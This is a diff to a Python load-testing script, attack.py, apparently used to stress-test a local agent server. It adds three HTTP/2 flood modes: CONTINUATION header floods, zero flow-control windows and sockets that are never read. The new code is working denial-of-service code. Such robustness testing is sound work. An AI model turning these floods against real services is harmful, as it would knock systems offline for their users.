@@ -14,6 +14,16 @@
                                                  connections each keeping 16 streams open, GETs of
                                                  PATH with a well-formed bearer token that no key
                                                  signed, as fast as the agent answers them
+  attack.py h2-headers PORT CONNS STREAMS SECONDS
+                                                 CONNS h2 connections each opening STREAMS POSTs
+                                                 whose 7 fields of 8,000 bytes come in HEADERS and
+                                                 CONTINUATION frames, never ending a stream
+  attack.py h2-zero-window PORT CONNS STREAMS SECONDS PATH
+                                                 CONNS h2 connections with SETTINGS_INITIAL_WINDOW_SIZE
+                                                 0, each asking STREAMS times for PATH
+  attack.py h2-unread PORT CONNS STREAMS SECONDS PATH
+                                                 the same with the windows open wide, on sockets
+                                                 never read
   attack.py raw PORT                             sends standard input over one TLS connection and
                                                  prints the status line of every answer until the
                                                  agent closes it
@@ -85,7 +95,7 @@ def hpack(fields):
 
 
 PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
-DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 0, 1, 3, 4, 6, 7, 8
+DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
 END_STREAM, END_HEADERS, ACK = 1, 4, 1
 
 
@@ -416,6 +426,18 @@ def h2_status(block):
     return "200" if block[:1] == b"\x88" else "other"
 
 
+def split_frames(buf):
+    """The whole frames at the start of `buf` as (type, flags, payload), and the rest."""
+    frames = []
+    while len(buf) >= 9:
+        length = int.from_bytes(buf[:3], "big")
+        if len(buf) < 9 + length:
+            break
+        frames.append((buf[3], buf[4], buf[9:9 + length]))
+        buf = buf[9 + length:]
+    return frames, buf
+
+
 def forged_h2(port, deadline, path, token, tally, depth=16):
     fields = hpack([(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
                     (":path", path), ("authorization", f"Bearer {token}")])
@@ -434,13 +456,8 @@ def forged_h2(port, deadline, path, token, tally, depth=16):
                 raise OSError("closed")
             buf += chunk
             out, ended = b"", 0
-            while len(buf) >= 9:
-                length = int.from_bytes(buf[:3], "big")
-                if len(buf) < 9 + length:
-                    break
-                kind, flags = buf[3], buf[4]
-                payload = buf[9:9 + length]
-                buf = buf[9 + length:]
+            frames, buf = split_frames(buf)
+            for kind, flags, payload in frames:
                 if kind == HEADERS:
                     tally.add(h2_status(payload))
                 if kind == DATA:
@@ -482,6 +499,87 @@ def forged_tokens(port, h1, h2, seconds, path):
           f" {tally.refused} refused, in {seconds:g}s")
 
 
+def h2_flood(port, conns, seconds, opening, read=True):
+    """CONNS connections, each sending PREFACE + `opening` and then, while time remains, reading
+    (acknowledging SETTINGS and PING, counting reset streams and answer heads) or, with `read`
+    false, never reading. A connection the agent closes is replaced."""
+    deadline = time.time() + seconds
+    tally = Tally()
+
+    def talk(s):
+        s.sendall(PREFACE + opening)
+        if not read:
+            while time.time() < deadline:
+                time.sleep(0.1)
+            return
+        buf = b""
+        while time.time() < deadline:
+            readable, _, _ = select.select([s], [], [], 0.1) if not s.pending() else ([s], [], [])
+            if not readable:
+                continue
+            chunk = s.recv(65536)
+            if not chunk:
+                raise OSError("closed")
+            buf += chunk
+            out = b""
+            frames, buf = split_frames(buf)
+            for kind, flags, payload in frames:
+                if kind == RST_STREAM:
+                    tally.add("reset")
+                elif kind == HEADERS:
+                    tally.add(h2_status(payload))
+                elif kind == SETTINGS and not flags & ACK:
+                    out += frame(SETTINGS, ACK, 0)
+                elif kind == PING and not flags & ACK:
+                    out += frame(PING, ACK, 0, payload)
+                elif kind == GOAWAY:
+                    tally.add("goaway")
+            if out:
+                s.sendall(out)
+
+    threads = [threading.Thread(target=keep_connecting, args=(port, ["h2"], deadline, tally, talk),
+                                daemon=True) for _ in range(conns)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join(timeout=max(0.0, deadline + 5 - time.time()))
+    shown = " ".join(f"{k}:{v}" for k, v in sorted(tally.statuses.items())) or "nothing"
+    return f"{tally.connections} connections, {tally.refused} refused; received {shown}"
+
+
+def h2_headers(port, conns, streams, seconds):
+    pad = "p" * 8000
+    opening = frame(SETTINGS, 0, 0)
+    for i in range(streams):
+        sid = 2 * i + 1
+        first = hpack([(":method", "POST"), (":scheme", "https"), (":authority", "agent.test"),
+                       (":path", "/v0/register"), ("content-type", "application/json")])
+        opening += frame(HEADERS, 0, sid, first)
+        for n in range(7):
+            opening += frame(CONTINUATION, END_HEADERS if n == 6 else 0, sid,
+                             hpack([(f"x-pad-{n}", pad)]))
+    print("h2-headers: " + h2_flood(port, conns, seconds, opening))
+
+
+def h2_requests(streams, path):
+    fields = hpack([(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
+                    (":path", path)])
+    return b"".join(frame(HEADERS, END_HEADERS | END_STREAM, 2 * i + 1, fields)
+                    for i in range(streams))
+
+
+def h2_zero_window(port, conns, streams, seconds, path):
+    opening = frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0)) + h2_requests(streams, path)
+    print("h2-zero-window: " + h2_flood(port, conns, seconds, opening))
+
+
+def h2_unread(port, conns, streams, seconds, path):
+    opening = (frame(SETTINGS, 0, 0, struct.pack(">HI", 4, (1 << 31) - 1)) +
+               frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", (1 << 31) - 1 - 65535)) +
+               h2_requests(streams, path))
+    print("h2-unread: " + h2_flood(port, conns, seconds, opening, read=False))
+
+
 def raw(port):
     s = connect_tls(port, ["http/1.1"], timeout=10)
     s.sendall(sys.stdin.buffer.read())
@@ -514,6 +612,11 @@ def main(argv):
         h2_bodies(port, int(argv[3]), int(argv[4]), float(argv[5]))
     elif what == "forged-tokens":
         forged_tokens(port, int(argv[3]), int(argv[4]), float(argv[5]), argv[6])
+    elif what == "h2-headers":
+        h2_headers(port, int(argv[3]), int(argv[4]), float(argv[5]))
+    elif what in ("h2-zero-window", "h2-unread"):
+        flood = h2_zero_window if what == "h2-zero-window" else h2_unread
+        flood(port, int(argv[3]), int(argv[4]), float(argv[5]), argv[6])
     elif what == "raw":
         raw(port)
     elif what == "hang-requests":
